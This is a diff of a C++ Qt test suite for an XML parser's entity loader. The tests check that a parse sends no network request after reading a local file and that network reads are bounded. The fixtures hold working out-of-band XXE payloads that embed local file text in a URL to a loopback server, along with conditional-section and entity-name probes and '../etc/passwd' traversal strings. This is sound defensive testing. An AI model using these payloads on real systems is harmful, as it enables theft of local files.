@@ -1,7 +1,6 @@
 #include "arbolex/om/Document.h"
 #include "arbolex/parser/DTD.h"
 #include "arbolex/parser/Entity.h"
-#include "arbolex/parser/EntityLoader.h"
 #include "arbolex/parser/XMLException.h"
 #include "arbolex/util/Name.h"
 #include "arbolex/util/StringInputStream.h"
@@ -16,9 +15,12 @@
 #include <QUrl>
 
 #include <dlfcn.h>
+#include <fcntl.h>
 #include <netdb.h>
+#include <sys/stat.h>
 
 #include <atomic>
+#include <cstdarg>
 #include <cstring>
 
 using namespace arbolex;
@@ -41,6 +43,61 @@ extern "C" int getaddrinfo(const char *node, const char *service, const struct a
     return next(node, service, hints, res);
 }
 
+// The local marker file of the property test: when a parse first asks for
+// it (looks it up or opens it), the number of requests the recording server
+// had got by then.
+namespace {
+std::atomic<LoopbackServer *> g_recording{nullptr};
+std::atomic<int> g_markerAskedAt{-1};
+
+void noteAsked(const char *path)
+{
+    static const char marker[] = "/marker.txt";
+    const size_t n = path ? std::strlen(path) : 0;
+    if (n < sizeof marker - 1 || std::strcmp(path + n - (sizeof marker - 1), marker) != 0)
+        return;
+    LoopbackServer *server = g_recording;
+    int expected = -1;
+    if (server)
+        g_markerAskedAt.compare_exchange_strong(expected, int(server->requests().size()));
+}
+
+template <typename F>
+F next(const char *name)
+{
+    return reinterpret_cast<F>(dlsym(RTLD_NEXT, name));
+}
+} // namespace
+
+extern "C" int statx(int dirfd, const char *path, int flags, unsigned int mask, struct statx *buf)
+{
+    noteAsked(path);
+    static const auto real = next<int (*)(int, const char *, int, unsigned int, struct statx *)>("statx");
+    return real(dirfd, path, flags, mask, buf);
+}
+
+extern "C" int open64(const char *path, int flags, ...)
+{
+    noteAsked(path);
+    va_list args;
+    va_start(args, flags);
+    const mode_t mode = va_arg(args, mode_t);
+    va_end(args);
+    static const auto real = next<int (*)(const char *, int, ...)>("open64");
+    return real(path, flags, mode);
+}
+
+extern "C" int open(const char *path, int flags, ...)
+{
+    noteAsked(path);
+    va_list args;
+    va_start(args, flags);
+    const mode_t mode = va_arg(args, mode_t);
+    va_end(args);
+    static const auto real = next<int (*)(const char *, int, ...)>("open");
+    return real(path, flags, mode);
+}
+
 namespace {
 
 const QByteArray SECRET = "TOP-SECRET-7f3a9";
@@ -53,7 +110,9 @@ const QByteArray NOTES = "LOCAL-NOTES-5b2d";
 // What a DTD or entity read over http may name: the catalog and its own
 // host, never a local file; local DTDs keep their local modules; an entity
 // in content is read from a local file only for a local document. Nothing of
-// a refused resource reaches a request or an error text.
+// a refused resource reaches a request or an error text. Once a parse has
+// asked for a local file other than its own, it sends no request; and what
+// one parse takes from the network is bounded.
 class TestEntityLoader : public QObject
 {
     Q_OBJECT
@@ -64,11 +123,20 @@ private slots:
     void originRule();
     void readAfterParse_data();
     void readAfterParse();
-    void catalogAnswers_data();
-    void catalogAnswers();
     void oneAddressPerName();
+    void localFileShutsTheNetwork_data();
+    void localFileShutsTheNetwork();
+    void noRequestAfterALocalFile();
+    void networkBounds_data();
+    void networkBounds();
 
 private:
+    // Parses document (with base) and checks its outcome ("": valid,
+    // "invalid", "parse", "dtd<kind>"), the requests the server got, and
+    // that no request nor error text carries local text; texts receives
+    // the error texts.
+    void checkParse(const QString &document, const QString &base, const QString &outcome, const QStringList &asked,
+                    const QStringList &notAsked, QStringList &texts);
     QString fill(QString text) const
     {
         return text.replace(QLatin1String("{port}"), QString::number(m_server.port()))
@@ -281,6 +349,45 @@ void TestEntityLoader::initTestCase()
     m_otherPort.serve("/mod.ent", "<!ELEMENT d EMPTY>\n");
     m_otherPort.serve("/hop-target.dtd", "<!ELEMENT d EMPTY>\n");
     m_server.redirect("/hop-port", fill(QStringLiteral("http://127.0.0.1:{port2}/hop-target.dtd")).toUtf8());
+
+    // A local file asked for shuts the network: a local file read in the
+    // internal subset or a local DTD, then the text that sends it out.
+    put(QStringLiteral("attack.dtd"),
+        fill(QStringLiteral("<!ELEMENT d EMPTY>\n<!ENTITY % f SYSTEM \"notes.ent\">\n"
+                            "<!ENTITY % x \"&#60;!ENTITY &#37; e &#34;&#60;!ENTITY &#38;#37; s SYSTEM "
+                            "'http://127.0.0.1:{port}/x?d=&#37;f;'>&#34;>\">\n%x; %e; %s;\n"))
+            .toUtf8());
+    put(QStringLiteral("flag.ent"), "INCLUDE");
+    put(QStringLiteral("word.ent"), "alpha");
+    put(QStringLiteral("hook.ent"), "<!ATTLIST d a CDATA #IMPLIED>\n");
+    put(QStringLiteral("loc.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
+    put(QStringLiteral("chapter.xml"), "<p>chapter</p>");
+    // http modules first, then a local one
+    put(QStringLiteral("plain.dtd"),
+        fill(QStringLiteral("<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%m;\n"
+                            "<!ENTITY % loc SYSTEM \"loc.mod\">\n%loc;\n"))
+            .toUtf8());
+    // an http module declares a parameter entity whose text references a
+    // local file; the local DTD expands it in a literal
+    put(QStringLiteral("nested.dtd"),
+        fill(QStringLiteral("<!ENTITY % f SYSTEM \"notes.ent\">\n"
+                            "<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/defines-a.mod\">\n%m;\n"
+                            "<!ENTITY % b \"%a;\">\n<!ELEMENT d EMPTY>\n"))
+            .toUtf8());
+    serve("/defines-a.mod", QStringLiteral("<!ENTITY % a \"&#37;f;\">\n"));
+    serve("/after.mod", QStringLiteral("<!ATTLIST d z CDATA #IMPLIED>\n"));
+    put(QStringLiteral("sends.ent"),
+        fill(QStringLiteral("<!ENTITY % y SYSTEM \"http://127.0.0.1:{port}/collect\">%y;\n")).toUtf8());
+    serve("/cond.dtd", QStringLiteral("<!ENTITY % probe SYSTEM \"http://127.0.0.1:{port}/probe\">\n"
+                                      "<![%flag;[ %probe; ]]>\n<!ELEMENT d EMPTY>\n"));
+    serve("/probe", QStringLiteral("<!ATTLIST d y CDATA #IMPLIED>\n"));
+    serve("/guess.dtd", QStringLiteral("<!ENTITY % alpha SYSTEM \"http://127.0.0.1:{port}/alpha\">\n"
+                                       "<!ENTITY % beta SYSTEM \"http://127.0.0.1:{port}/beta\">\n"
+                                       "<!ENTITY % probe \"&#37;%word;;\">\n%probe;\n<!ELEMENT d EMPTY>\n"));
+    serve("/alpha", QStringLiteral("\n"));
+    serve("/beta", QStringLiteral("\n"));
+    serve("/hook.dtd", QStringLiteral("%hook;\n<!ELEMENT d EMPTY>\n"));
+    serve("/content.dtd", QStringLiteral("<!ELEMENT d ANY>\n<!ELEMENT p (#PCDATA)>\n"));
 }
 
 void TestEntityLoader::originRule_data()
@@ -457,13 +564,19 @@ void TestEntityLoader::originRule()
     QFETCH(QStringList, asked);
     QFETCH(QStringList, notAsked);
     QFETCH(QString, outcome);
+    QStringList texts;
+    checkParse(document, base, outcome, asked, notAsked, texts);
+}
+
+void TestEntityLoader::checkParse(const QString &document, const QString &base, const QString &outcome,
+                                  const QStringList &asked, const QStringList &notAsked, QStringList &texts)
+{
     m_server.clearRequests();
     m_otherPort.clearRequests();
 
     DocumentRef d = makeRef<Document>();
     StringInputStream in(fill(document));
     QString ended;
-    QStringList texts;
     try {
         // "dtd:" and a file name: the DTD is read on its own
         if (document.startsWith(QLatin1String("dtd:")))
@@ -501,10 +614,11 @@ void TestEntityLoader::originRule()
                 return true;
         return false;
     };
+    const QString told = QLatin1String(": ") + texts.join(QLatin1String(" | "));
     for (const QString &p : asked)
-        QVERIFY2(askedFor(p), qPrintable(p));
+        QVERIFY2(askedFor(p), qPrintable(p + told));
     for (const QString &p : notAsked)
-        QVERIFY2(!askedFor(p), qPrintable(p));
+        QVERIFY2(!askedFor(p), qPrintable(p + told));
     QCOMPARE(m_otherPort.requests(), QList<QByteArray>());
     QCOMPARE(m_proxy.requests(), QList<QByteArray>());
 }
@@ -553,7 +667,7 @@ void TestEntityLoader::readAfterParse_data()
         << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
         << "https://127.0.0.1:{port}/doc.xml" << "secret" << "" << "may not name a local file";
     QTest::newRow("an entity an http DTD declared with local text in its reference")
-        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]>"
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]>"
            "<d>&leak;</d>"
         << local << "leak" << "" << "holds local text";
     QTest::newRow("a relative reference in a document without a place")
@@ -590,41 +704,6 @@ void TestEntityLoader::readAfterParse()
     QCOMPARE(m_server.requests(), QList<QByteArray>());
 }
 
-// What the catalog answers is catalog text only when it is a local file
-// whose path, as the read opens it, has no dot segment.
-void TestEntityLoader::catalogAnswers_data()
-{
-    QTest::addColumn<QString>("answer");
-    QTest::addColumn<bool>("catalogText");
-    QTest::newRow("a file URL") << "file:///usr/share/xml/docbook/schema/dtd/4.5/docbookx.dtd" << true;
-    QTest::newRow("a path") << "/usr/share/xml/xhtml/schema/dtd/1.0/xhtml1-strict.dtd" << true;
-    QTest::newRow("an encoded letter") << "file:///usr/share/xml/a%20b.dtd" << true;
-    QTest::newRow("a dot in a name") << "file:///usr/share/xml/..dtd/a.dtd" << true;
-    QTest::newRow("dots") << "file:///usr/share/xml/../../../tmp/secret.txt" << false;
-    QTest::newRow("a dot") << "file:///usr/share/xml/./x.dtd" << false;
-    QTest::newRow("an encoded slash") << "file:///usr/share/xml/..%2f..%2ftmp/secret.txt" << false;
-    QTest::newRow("encoded dots") << "file:///usr/share/xml/%2e%2e/secret.txt" << false;
-    QTest::newRow("dots ending the path") << "file:///usr/share/xml/.." << false;
-    QTest::newRow("a path with dots") << "/usr/share/xml/../../etc/passwd" << false;
-    QTest::newRow("http") << "http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd" << false;
-    QTest::newRow("another scheme") << "ftp://example.test/x.dtd" << false;
-    QTest::newRow("relative") << "docbookx.dtd" << false;
-}
-
-void TestEntityLoader::catalogAnswers()
-{
-    QFETCH(QString, answer);
-    QFETCH(bool, catalogText);
-    QCOMPARE(EntityLoader::isCatalogText(answer), catalogText);
-    // what the network may name through the catalog: catalog text, or what
-    // its own origin serves
-    const auto net = EntityLoader::Trust::network(QStringLiteral("http://www.oasis-open.org:80"));
-    const EntityLoader::Verdict v =
-        EntityLoader::judge(net, EntityLoader::PARAMETER_ENTITY, QStringLiteral("http://elsewhere.test/x.dtd"), answer);
-    const bool sameOrigin = answer.startsWith(QLatin1String("http://www.oasis-open.org/"));
-    QCOMPARE(v == EntityLoader::READ, catalogText || sameOrigin);
-}
-
 // Within one parse a host name is looked up once: every request to it goes
 // to the address of the first, even when the name moves meanwhile (here to
 // a server "inside the user's network", which must see no request).
@@ -654,6 +733,273 @@ void TestEntityLoader::oneAddressPerName()
     for (const QByteArray &r : requests)
         QVERIFY2(!r.contains("INTRANET"), r.constData());
     QCOMPARE(m_proxy.requests(), QList<QByteArray>());
+}
+
+// A parse has two texts of its own, the document and the DTD its DOCTYPE
+// names. Once it has asked for any other local file (whether or not there
+// is one), it sends no request; and a reference that stands in network text
+// reads no local file, wherever its entity was declared. The error names
+// the rule and the way out, not the text.
+void TestEntityLoader::localFileShutsTheNetwork_data()
+{
+    QTest::addColumn<QString>("document");
+    QTest::addColumn<QString>("outcome");
+    QTest::addColumn<QStringList>("asked");
+    QTest::addColumn<QStringList>("notAsked");
+    QTest::addColumn<QString>("says");
+    const QString shut = QStringLiteral("because the parse has read local files; add it to the XML catalog or keep "
+                                        "a local copy");
+    const QString refused = QStringLiteral("may not name a local file, nor have one read");
+
+    QTest::newRow("a local file read in the internal subset, then sent out")
+        << "<!DOCTYPE d [\n<!ELEMENT d EMPTY>\n<!ENTITY % f SYSTEM \"file://{dir}/notes.ent\">\n"
+           "<!ENTITY % x \"&#60;!ENTITY &#37; e &#34;&#60;!ENTITY &#38;#37; s SYSTEM "
+           "'http://127.0.0.1:{port}/x?d=&#37;f;'>&#34;>\">\n%x; %e; %s;\n]>\n<d/>"
+        << "invalid" << QStringList{} << QStringList{"/x"} << shut;
+    QTest::newRow("the same in a local DTD")
+        << "<!DOCTYPE d SYSTEM \"attack.dtd\"><d/>" << "dtd2" << QStringList{} << QStringList{"/x"} << shut;
+    QTest::newRow("the same, the DTD read on its own")
+        << "dtd:attack.dtd" << "dtd2" << QStringList{} << QStringList{"/x"} << shut;
+    QTest::newRow("the internal subset reads a local module: the http DTD is not read")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\" [<!ENTITY % mods SYSTEM \"loc.mod\">%mods;]><d/>"
+        << "dtd1" << QStringList{} << QStringList{"/main.dtd"} << shut;
+    QTest::newRow("a local file that is not there shuts the network too")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\" [<!ENTITY % none SYSTEM \"missing.ent\">%none;]>"
+           "<d/>"
+        << "dtd1" << QStringList{} << QStringList{"/main.dtd"} << shut;
+    QTest::newRow("the DTD's own file, read again as an entity, counts as any other")
+        << "<!DOCTYPE d SYSTEM \"plain.dtd\" [<!ENTITY % again SYSTEM \"plain.dtd\">%again;]><d z=\"1\"/>"
+        << "dtd2" << QStringList{} << QStringList{"/mod.ent"} << shut;
+    // the network decides nothing by a local file's text
+    QTest::newRow("an http DTD's conditional section on a local file the internal subset names")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/cond.dtd\" [<!ENTITY % flag SYSTEM \"flag.ent\">]><d/>"
+        << "dtd2" << QStringList{"/cond.dtd"} << QStringList{"/probe"} << refused;
+    QTest::newRow("an http DTD builds an entity name from a local file")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/guess.dtd\" [<!ENTITY % word SYSTEM \"word.ent\">]><d/>"
+        << "dtd2" << QStringList{"/guess.dtd"} << QStringList{"/alpha", "/beta"} << refused;
+    QTest::newRow("an http DTD references a local file the internal subset names")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hook.dtd\" [<!ENTITY % hook SYSTEM \"hook.ent\">]><d/>"
+        << "dtd2" << QStringList{"/hook.dtd"} << QStringList{} << refused;
+    QTest::newRow("a reference in an http module's text, expanded in a local literal")
+        << "<!DOCTYPE d SYSTEM \"nested.dtd\"><d/>" << "dtd2" << QStringList{"/defines-a.mod"} << QStringList{}
+        << refused;
+
+    // what the catalog supplies is neither the parse's own text nor any
+    // other file; an answer that leads out of its folder is any other file
+    QTest::newRow("a catalog answer that leads out of its folder")
+        << "<!DOCTYPE d [<!ENTITY % x SYSTEM \"http://rewrite.test/sys/..%2fsends.ent\">%x;]><d/>" << "dtd2"
+        << QStringList{} << QStringList{"/collect"} << shut;
+    QTest::newRow("a module the catalog supplies, then an http module")
+        << "<!DOCTYPE d [<!ENTITY % x SYSTEM \"http://rewrite.test/sys/sub/mod.ent\">%x;"
+           "<!ENTITY % y SYSTEM \"http://127.0.0.1:{port}/after.mod\">%y;]><d z=\"1\"/>"
+        << "" << QStringList{"/after.mod"} << QStringList{} << "";
+
+    // what people keep goes on working
+    QTest::newRow("a local DTD that reads http modules before a local one")
+        << "<!DOCTYPE d SYSTEM \"plain.dtd\"><d z=\"1\"/>" << "" << QStringList{"/mod.ent"} << QStringList{}
+        << "";
+    QTest::newRow("the same, the DTD read on its own")
+        << "dtd:plain.dtd" << "" << QStringList{"/mod.ent"} << QStringList{} << "";
+    QTest::newRow("local chapters in content after an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/content.dtd\" [<!ENTITY ch SYSTEM \"chapter.xml\">]>"
+           "<d>&ch;</d>"
+        << "" << QStringList{"/content.dtd"} << QStringList{} << "";
+}
+
+void TestEntityLoader::localFileShutsTheNetwork()
+{
+    QFETCH(QString, document);
+    QFETCH(QString, outcome);
+    QFETCH(QStringList, asked);
+    QFETCH(QStringList, notAsked);
+    QFETCH(QString, says);
+    QStringList texts;
+    checkParse(document, QStringLiteral("file://{dir}/doc.xml"), outcome, asked, notAsked, texts);
+    if (QTest::currentTestFailed())
+        return;
+    QVERIFY2(says.isEmpty() || texts.join(u'\n').contains(says), qPrintable(texts.join(u'\n')));
+}
+
+// Generated internal subsets and DTDs ask for a local marker file and then
+// try to reach the recording server in every way the generator knows: no
+// request follows the marker file.
+void TestEntityLoader::noRequestAfterALocalFile()
+{
+    put(QStringLiteral("marker.txt"), "INCLUDE");
+    m_server.serve("/p/mod", "\n");
+    m_server.serve("/p/pre", "\n");
+    m_server.serve("/p/guess", "\n");
+    m_server.redirect("/p/redir", "/p/mod");
+    struct Way
+    {
+        const char *name;
+        QString text;
+        bool externalOnly; // markup the internal subset does not allow
+    };
+    // each declares %m; on the marker file and has it read
+    const Way asks[] = {
+        {"in a literal", "<!ENTITY % m SYSTEM \"marker.txt\">\n<!ENTITY % v \"%m;\">\n", false},
+        {"as a conditional section's keyword",
+         "<!ENTITY % m SYSTEM \"marker.txt\">\n<![%m;[\n<!ENTITY % w \"\">\n]]>\n", true},
+        {"in character references",
+         "<!ENTITY % m SYSTEM \"marker.txt\">\n<!ENTITY % h \"&#60;!ENTITY &#37; v2 &#34;&#37;m;&#34;>\">\n%h;\n", false},
+        {"in nested parameter entities",
+         "<!ENTITY % m SYSTEM \"marker.txt\">\n"
+         "<!ENTITY % n1 \"<!ENTITY &#37; n2 '&#60;!ENTITY &#38;#37; n3 &#34;&#38;#37;m;&#34;>'>\">\n%n1;\n%n2;\n",
+         false},
+    };
+    const Way reaches[] = {
+        {"a parameter entity", "<!ENTITY % r1 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n%r1;\n", false},
+        {"a parameter entity in a literal",
+         "<!ENTITY % r2 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n<!ENTITY % r2v \"%r2;\">\n", false},
+        {"the file's text in the URL",
+         "<!ENTITY % s \"<!ENTITY &#37; r3 SYSTEM 'http://127.0.0.1:{port}/p/c?d=%m;'>\">\n%s;\n%r3;\n", false},
+        {"character references",
+         "<!ENTITY % x \"&#60;!ENTITY &#37; r4 SYSTEM &#34;http://127.0.0.1:{port}/p/mod&#34;>&#37;r4;\">\n%x;\n",
+         false},
+        {"a conditional section on the file's text",
+         "<![%m;[\n<!ENTITY % r5 SYSTEM \"http://127.0.0.1:{port}/p/mod\">\n%r5;\n]]>\n", true},
+        {"an entity name built from the file's text",
+         "<!ENTITY % INCLUDE SYSTEM \"http://127.0.0.1:{port}/p/guess\">\n<!ENTITY % probe \"&#37;%m;;\">\n"
+         "%probe;\n",
+         false},
+        {"a redirect", "<!ENTITY % r7 SYSTEM \"http://127.0.0.1:{port}/p/redir\">\n%r7;\n", false},
+    };
+    const QString element = QStringLiteral("<!ELEMENT d EMPTY>\n");
+    // The internal subset takes parameter-entity references only between
+    // declarations: there a fragment is the text of an entity, written with
+    // character references, and expanded.
+    int wrapped = 0;
+    const auto wrap = [&wrapped](QString fragment) {
+        fragment.replace(u'&', QLatin1String("&#38;")).replace(u'%', QLatin1String("&#37;")).replace(u'"', QLatin1String("&#34;"));
+        const QString name = QStringLiteral("wrap%1").arg(++wrapped);
+        return QStringLiteral("<!ENTITY % %1 \"%2\">\n%%1;\n").arg(name, fragment);
+    };
+    const QString pre = QStringLiteral("<!ENTITY % pre SYSTEM \"http://127.0.0.1:{port}/p/pre\">\n%pre;\n");
+    enum Placing { SUBSET, DTD, DTD_ALONE, SUBSET_THEN_DTD, SUBSET_THEN_HTTP_DTD, HTTP_MODULE_FIRST, LOCAL_MODULE };
+    const char *placings[] = {"in the internal subset", "in a local DTD", "in a local DTD read on its own",
+                              "asked in the internal subset, tried in the local DTD",
+                              "asked in the internal subset, tried in the http DTD",
+                              "in a local DTD after an http module", "tried in a local module of the DTD"};
+    g_recording = &m_server;
+    int cases = 0;
+    for (int placing = SUBSET; placing <= LOCAL_MODULE; ++placing) {
+        for (const Way &ask : asks) {
+            for (const Way &reach : reaches) {
+                const bool inSubset = placing == SUBSET || (placing != DTD && placing != DTD_ALONE &&
+                                                            placing != HTTP_MODULE_FIRST && placing != LOCAL_MODULE);
+                if (inSubset && ask.externalOnly)
+                    continue;
+                if (placing == SUBSET && reach.externalOnly)
+                    continue;
+                const QString name = QStringLiteral("%1, tried through %2, %3")
+                                         .arg(QLatin1String(ask.name), QLatin1String(reach.name),
+                                              QLatin1String(placings[placing]));
+                const QString tried = fill(reach.text);
+                QString document;
+                switch (placing) {
+                case SUBSET:
+                    document = QStringLiteral("<!DOCTYPE d [\n") + wrap(ask.text) + wrap(tried) + element +
+                               QStringLiteral("]><d/>");
+                    break;
+                case DTD:
+                case DTD_ALONE:
+                    put(QStringLiteral("gen.dtd"), (ask.text + tried + element).toUtf8());
+                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
+                    break;
+                case SUBSET_THEN_DTD:
+                    put(QStringLiteral("gen.dtd"), (tried + element).toUtf8());
+                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\" [\n") + wrap(ask.text) +
+                               QStringLiteral("]><d/>");
+                    break;
+                case SUBSET_THEN_HTTP_DTD:
+                    m_server.serve("/p/gen.dtd", (tried + element).toUtf8());
+                    document = fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/p/gen.dtd\" [\n")) +
+                               wrap(ask.text) + QStringLiteral("]><d/>");
+                    break;
+                case HTTP_MODULE_FIRST:
+                    put(QStringLiteral("gen.dtd"), (fill(pre) + ask.text + tried + element).toUtf8());
+                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
+                    break;
+                case LOCAL_MODULE:
+                    put(QStringLiteral("gen.dtd"),
+                        (ask.text + QStringLiteral("<!ENTITY % lm SYSTEM \"gen-mod.ent\">\n%lm;\n") + element).toUtf8());
+                    put(QStringLiteral("gen-mod.ent"), tried.toUtf8());
+                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
+                    break;
+                }
+                m_server.clearRequests();
+                g_markerAskedAt = -1;
+                DocumentRef d = makeRef<Document>();
+                StringInputStream in(document);
+                try {
+                    if (placing == DTD_ALONE)
+                        d->parse(QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("gen.dtd"))));
+                    else
+                        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
+                } catch (const XMLException &) {
+                    // refusals are errors of the DTD
+                }
+                const int askedAt = g_markerAskedAt;
+                const QList<QByteArray> requests = m_server.requests();
+                QVERIFY2(askedAt >= 0, qPrintable(name + QLatin1String(": the marker file was not asked for")));
+                QVERIFY2(requests.size() == askedAt,
+                         qPrintable(name + QLatin1String(": ") + QString::fromUtf8(requests.join(' '))));
+                ++cases;
+            }
+        }
+    }
+    g_recording = nullptr;
+    QVERIFY(cases > 100);
+}
+
+// Bounds on what one parse takes from the network: each URL is read once,
+// at most 500 requests, at most 64 MB.
+void TestEntityLoader::networkBounds_data()
+{
+    QTest::addColumn<QByteArray>("dtd");
+    QTest::addColumn<int>("requests");
+    QTest::addColumn<QString>("says");
+    const QByteArray at = "http://127.0.0.1:" + QByteArray::number(m_server.port());
+    QTest::newRow("a module referenced 20,000 times")
+        << "<!ENTITY % m SYSTEM \"" + at + "/bounds/blank.mod\">\n" + QByteArray("%m;\n").repeated(20000) << 2
+        << "";
+    QByteArray many;
+    for (int i = 0; i < 600; ++i)
+        many += "<!ENTITY % m" + QByteArray::number(i) + " SYSTEM \"" + at + "/bounds/m" + QByteArray::number(i) +
+                ".mod\">\n%m" + QByteArray::number(i) + ";\n";
+    QTest::newRow("600 modules") << many << 500 << "the parse has sent 500 requests over the network";
+    QByteArray big;
+    for (int i = 0; i < 5; ++i)
+        big += "<!ENTITY % b" + QByteArray::number(i) + " SYSTEM \"" + at + "/bounds/big" + QByteArray::number(i) +
+               ".mod\">\n%b" + QByteArray::number(i) + ";\n";
+    QTest::newRow("five modules of 15 MB") << big << 6 << "more than 64 MB from the network";
+}
+
+void TestEntityLoader::networkBounds()
+{
+    QFETCH(QByteArray, dtd);
+    QFETCH(int, requests);
+    QFETCH(QString, says);
+    m_server.serve("/bounds/blank.mod", "\n");
+    // what arrives counts, read whole or not
+    const QByteArray big = "HTTP/1.0 404 Not Found\r\nContent-Length: 15728640\r\n\r\n" + QByteArray(15728640, ' ');
+    for (int i = 0; i < 5; ++i)
+        m_server.answerRaw("/bounds/big" + QByteArray::number(i) + ".mod", big);
+    m_server.serve("/bounds/main.dtd", dtd + "<!ELEMENT d EMPTY>\n");
+    m_server.clearRequests();
+    DocumentRef d = makeRef<Document>();
+    StringInputStream in(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/bounds/main.dtd\"><d/>")));
+    QStringList texts;
+    try {
+        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
+    } catch (const DTDErrorException &e) {
+        texts << e.getMessages();
+    } catch (const XMLException &e) {
+        texts << QString::fromUtf8(e.what());
+    }
+    QCOMPARE(m_server.requests().size(), requests);
+    QVERIFY2(says.isEmpty() ? texts.isEmpty() : texts.join(u'\n').contains(says), qPrintable(texts.join(u'\n').left(2000)));
 }
 
 QTEST_GUILESS_MAIN(TestEntityLoader)
